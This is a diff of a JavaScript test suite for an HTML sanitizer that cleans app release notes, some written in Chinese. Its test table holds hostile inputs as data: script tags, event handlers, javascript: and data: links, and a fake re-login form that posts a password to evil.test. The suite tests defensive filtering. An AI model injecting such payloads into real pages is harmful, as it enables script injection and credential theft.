@@ -233,12 +233,28 @@ describe('the release note', () => {
     expect(html).toBe('<p>新增<b>巡查</b>离线保存</p><ul><li>修复问题</li></ul>')
   })
 
-  it('drops scripts, event handlers and script addresses', () => {
-    const html = sanitizeNote(
-      '<p>说明</p><script>window.hit = 1</script><img src="x" onerror="window.hit = 2"><a href="javascript:alert(1)">链接</a><iframe src="https://evil.test"></iframe>',
-    )
-    expect(html).toContain('<p>说明</p>')
-    expect(html).toContain('<img src="x">')
-    expect(html).not.toMatch(/script|onerror|javascript:|iframe/i)
+  it.each([
+    ['a script, with its text', '<p>说明</p><script>window.hit = 1</script>', '<p>说明</p>'],
+    ['event handlers', '<p onclick="window.hit = 1">说明</p>', '<p>说明</p>'],
+    ['style, as attribute and as sheet', '<p style="position:fixed;inset:0">说明</p><style>body{display:none}</style>', '<p>说明</p>'],
+    [
+      'a password form posting elsewhere, with its labels',
+      '<form action="https://evil.test/steal" method="post"><p>请重新登录</p><input type="password" name="pw"><button>登录</button></form><p>说明</p>',
+      '<p>说明</p>',
+    ],
+    ['a stray input outside a form', '<p>账号<input name="user"></p>', '<p>账号</p>'],
+    ['a javascript: link, whatever its case', '<a href="JaVaScRiPt:alert(1)">链接</a>', '<a>链接</a>'],
+    ['a data: link', '<a href="data:text/html,x">链接</a>', '<a>链接</a>'],
+    [
+      'a web link, which opens beside the app',
+      '<a href="https://x.test/notes" target="_self" onclick="x()">详情</a>',
+      '<a href="https://x.test/notes" target="_blank" rel="noopener noreferrer">详情</a>',
+    ],
+    ['embedded content', '<img src="x" onerror="window.hit = 2"><iframe></iframe><embed src="a.swf"><object data="a"></object><svg><circle r="1"></circle></svg><video src="v"></video>', ''],
+    ['classes, ids and data attributes', '<p class="c" id="i" data-x="1" aria-hidden="true">说明</p>', '<p>说明</p>'],
+    ['nothing from a plain list', '<ol><li>一</li><li>二</li></ol>', '<ol><li>一</li><li>二</li></ol>'],
+    ['nothing from line breaks and emphasis', '<p>第一行<br>第二行 <strong>重要</strong> <em>新</em> <i>斜</i> <u>线</u></p>', '<p>第一行<br>第二行 <strong>重要</strong> <em>新</em> <i>斜</i> <u>线</u></p>'],
+  ])('removes %s', (_, note, kept) => {
+    expect(sanitizeNote(note)).toBe(kept)
   })
 })
